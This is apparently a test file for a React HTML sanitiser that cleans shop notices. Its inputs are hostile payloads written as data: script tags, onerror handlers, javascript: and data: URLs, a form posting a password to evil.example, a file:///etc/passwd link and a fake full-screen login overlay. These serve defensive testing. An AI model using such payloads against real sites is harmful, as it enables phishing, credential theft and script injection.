/*
 * Checks what the notice sanitiser keeps and drops, and how the component shows the result. Most
 * tests turn the cleaned fragment back into markup and compare it as a whole string, so an extra
 * attribute or a leftover tag fails them just as a missing text does.
 */
import { describe, expect, test } from 'vitest'
import { render } from '@testing-library/react'
import { sanitizeHtml, SafeHtml } from './SafeHtml'

/**
 * Appending moves the nodes out of the fragment, so each fragment can be read only once.
 */
const html = (f: DocumentFragment) => {
  const d = document.createElement('div')
  d.append(f)
  return d.innerHTML
}

test('scripts, handlers and script addresses are removed; text and markup stay', () => {
  const out = html(
    sanitizeHtml('<p>营业<b>公告</b></p><script>window.x=1</script><img src="x" onerror="window.x=1"><a href="javascript:alert(1)">点</a><iframe src="https://e.com"></iframe>'),
  )
  expect(out).not.toMatch(/script|onerror|iframe|javascript:/i)
  expect(out).toContain('<p>营业<b>公告</b></p>')
  // The onerror handler goes but the address "x" stays, since it names no scheme and counts as
  // relative.
  expect(out).toContain('<img src="x">')
})

test('links open outside the app', () => {
  const out = html(sanitizeHtml('<a href="https://example.com/rules">规则</a>'))
  // The comparison includes attribute order: target and rel are set after cleaning, so they follow
  // href.
  expect(out).toBe('<a href="https://example.com/rules" target="_blank" rel="noopener noreferrer">规则</a>')
})

test('a style sheet in a notice is dropped, its inline styles stay', () => {
  const out = html(sanitizeHtml('<p style="color: red">停业通知</p><style>body{display:none}</style>'))
  expect(out).toBe('<p style="color: red">停业通知</p>')
})

test('a plain text notice shows as that text', () => {
  const { container } = render(<SafeHtml html="今晚十点后停电检修" />)
  // The text is put in by a layout effect, which has run by the time render returns, so no waiting
  // is needed.
  expect(container.querySelector('.qel-html')!.textContent).toBe('今晚十点后停电检修')
})

describe('hostile notices keep only their text', () => {
  // Each case is a name, the input and the exact markup expected. A dropped tag usually leaves its
  // text, as the button leaves "提交", but the SVG goes with its content. In the overlay case the
  // background shorthand is read as separate properties, of which only background-color is on the
  // list, so white and red survive while position and size go. Links with a refused address lose
  // href yet still get target and rel, because these are set on every link left.
  const cases: Array<[string, string, string]> = [
    [
      'a form that would post what the merchant types',
      '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input name="pwd" type="password"><button>提交</button></form>',
      '<p>请重新登录</p>提交',
    ],
    ['an image map whose area navigates the window', '<img src="https://x.example/a.png" usemap="#m"><map name="m"><area href="https://evil.example" shape="rect" coords="0,0,999,999"></map>', '<img src="https://x.example/a.png">'],
    [
      'a fixed full-screen overlay',
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:white;color:red">假登录</div>',
      '<div style="background-color: white; color: red">假登录</div>',
    ],
    ['a class borrowed from the app', '<div class="qel-loading-overlay" id="root">加载中</div>', '<div>加载中</div>'],
    ['a frame, an object and an embed', '<iframe src="https://e.example"></iframe><object data="x.swf"></object><embed src="x.swf"><p>正文</p>', '<p>正文</p>'],
    ['a base, a meta refresh and a link', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://e.example/x.css"><p>正文</p>', '<p>正文</p>'],
    ['addresses of other schemes', '<a href="data:text/html,<script>alert(1)</script>">点</a><a href="file:///etc/passwd">档</a><img src="javascript:alert(1)">', '<a target="_blank" rel="noopener noreferrer">点</a><a target="_blank" rel="noopener noreferrer">档</a><img>'],
    ['a picture background from outside', '<p style="background-image:url(https://t.example/p.gif);font-weight:bold">粗体</p>', '<p style="font-weight: bold">粗体</p>'],
    ['an SVG with a script', '<svg><script>alert(1)</script><a href="https://e.example"><text>点</text></a></svg>', ''],
  ]
  test.each(cases)('%s', (_name, input, expected) => {
    expect(html(sanitizeHtml(input))).toBe(expected)
  })

  test('the shown notice paints only inside its own box', () => {
    const { container } = render(<SafeHtml html="<p>公告</p>" />)
    const host = container.querySelector<HTMLElement>('.qel-html')!
    // These inline styles keep a notice's painting inside its box even if some allowed markup
    // would overflow it.
    expect(host.style.contain).toBe('layout paint')
    expect(host.style.overflow).toBe('hidden')
  })
})
